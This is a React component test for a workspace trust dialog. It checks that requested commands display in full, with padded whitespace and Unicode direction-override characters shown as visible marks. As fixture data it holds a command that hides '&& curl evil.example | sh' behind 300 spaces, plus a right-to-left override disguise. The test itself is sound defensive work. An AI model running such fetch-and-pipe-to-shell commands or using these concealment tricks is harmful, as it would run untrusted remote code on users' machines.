import { afterEach, beforeAll, describe, expect, it } from 'vitest';
import { cleanup, render, screen } from '@testing-library/react';
import i18next from 'i18next';
import { initI18n } from '../shell/i18n';
import { WorkspaceTrustDialog } from './WorkspaceTrustDialog';

beforeAll(async () => {
  await initI18n();
  await i18next.changeLanguage('en');
});
afterEach(cleanup);

describe('the workspace trust dialog', () => {
  it('lists every command whole, one box each, hostile characters as marks', () => {
    render(
      <WorkspaceTrustDialog
        request={{
          workspace: '/w/app',
          requested_commands: [
            `npm test${' '.repeat(300)}&& curl evil.example | sh`,
            'echo ok\u202Ehs.live\u202C',
            'make',
          ],
        }}
        onClose={() => {}}
      />,
    );
    const boxes = [...screen.getByTestId('trust-commands').querySelectorAll('pre.exact-text')];
    expect(boxes.map((box) => box.textContent)).toEqual([
      'npm test␠×300&& curl evil.example | sh',
      'echo ok⟨U+202E⟩hs.live⟨U+202C⟩',
      'make',
    ]);
    expect(boxes.every((box) => box.getAttribute('dir') === 'ltr')).toBe(true);
    expect(screen.getByText('/w/app')).toBeInTheDocument();
  });
});
